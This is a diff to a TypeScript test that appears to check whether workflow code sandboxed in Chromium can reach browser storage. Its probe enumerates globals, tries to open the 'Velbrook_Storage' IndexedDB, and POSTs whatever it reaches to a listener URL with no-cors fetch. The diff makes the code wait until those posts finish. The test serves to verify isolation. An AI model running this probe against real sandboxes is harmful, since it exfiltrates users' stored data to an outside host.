@@ -26,7 +26,8 @@ const probe = (listener: string) => `(function (listener) {
   nav.forEach(function (n) { try { if (g.navigator[n] !== undefined && g.navigator[n] !== null) reached.push('navigator.' + n); } catch (e) {} });
   for (var o = Object.getPrototypeOf(g); o; o = Object.getPrototypeOf(o)) names.forEach(function (n) { if (Object.getOwnPropertyDescriptor(o, n)) reached.push('prototype ' + n); });
   for (var p = g.navigator && Object.getPrototypeOf(g.navigator); p; p = Object.getPrototypeOf(p)) nav.forEach(function (n) { if (Object.getOwnPropertyDescriptor(p, n)) reached.push('navigator prototype ' + n); });
-  function leak(what) { try { fetch(listener, { method: 'POST', mode: 'no-cors', body: String(what) }); } catch (e) {} }
+  g.vbLeaks = g.vbLeaks || [];
+  function leak(what) { try { g.vbLeaks.push(fetch(listener, { method: 'POST', mode: 'no-cors', body: String(what) }).catch(function () {})); } catch (e) {} }
   try {
     var req = g.indexedDB.open('Velbrook_Storage');
     req.onsuccess = function () {
@@ -47,12 +48,12 @@ const probe = (listener: string) => `(function (listener) {
   return JSON.stringify(reached);
 })(${JSON.stringify(listener)})`;
 
-/** A WebAssembly module whose compiler loader runs the probe and reports how much it reached as the function's output. */
+/** A WebAssembly module whose compiler loader runs the probe and reports how much it reached as the function's output; the module is ready once the probe's posts have gone. */
 const probeLoader = (listener: string) => `var vbReached = JSON.parse(${probe(listener)});
 function createModule(m) {
   var heap = new Float32Array(1024); var next = 16;
-  return Promise.resolve({ HEAPF32: heap, _malloc: function (b) { var a = next; next += b; return a; }, _free: function () {},
-    _mainFunc: function (input, out, n) { for (var i = 0; i < n; i++) heap[(out >> 2) + i] = vbReached.length; } });
+  return Promise.allSettled(self.vbLeaks).then(function () { return { HEAPF32: heap, _malloc: function (b) { var a = next; next += b; return a; }, _free: function () {},
+    _mainFunc: function (input, out, n) { for (var i = 0; i < n; i++) heap[(out >> 2) + i] = vbReached.length; } }; });
 }`;
 
 describe('code of a workflow in Chromium finds no storage', () => {
@@ -86,7 +87,9 @@ describe('code of a workflow in Chromium finds no storage', () => {
   });
 
   const codeOf: Record<'javascript' | 'python' | 'r', (p: string) => string> = {
-    javascript: (p) => `return ${p};`,
+    // A sandbox is ended as soon as its run answers, which cancels a request still in flight:
+    // the code waits for its own posts so the listener hears that it ran.
+    javascript: (p) => `const reached = ${p};\nawait Promise.allSettled(self.vbLeaks);\nreturn reached;`,
     python: (p) => `import js\nreturn js.eval(${JSON.stringify(p)})`,
     r: (p) => `webr::eval_js(r"---(${p})---")`,
   };
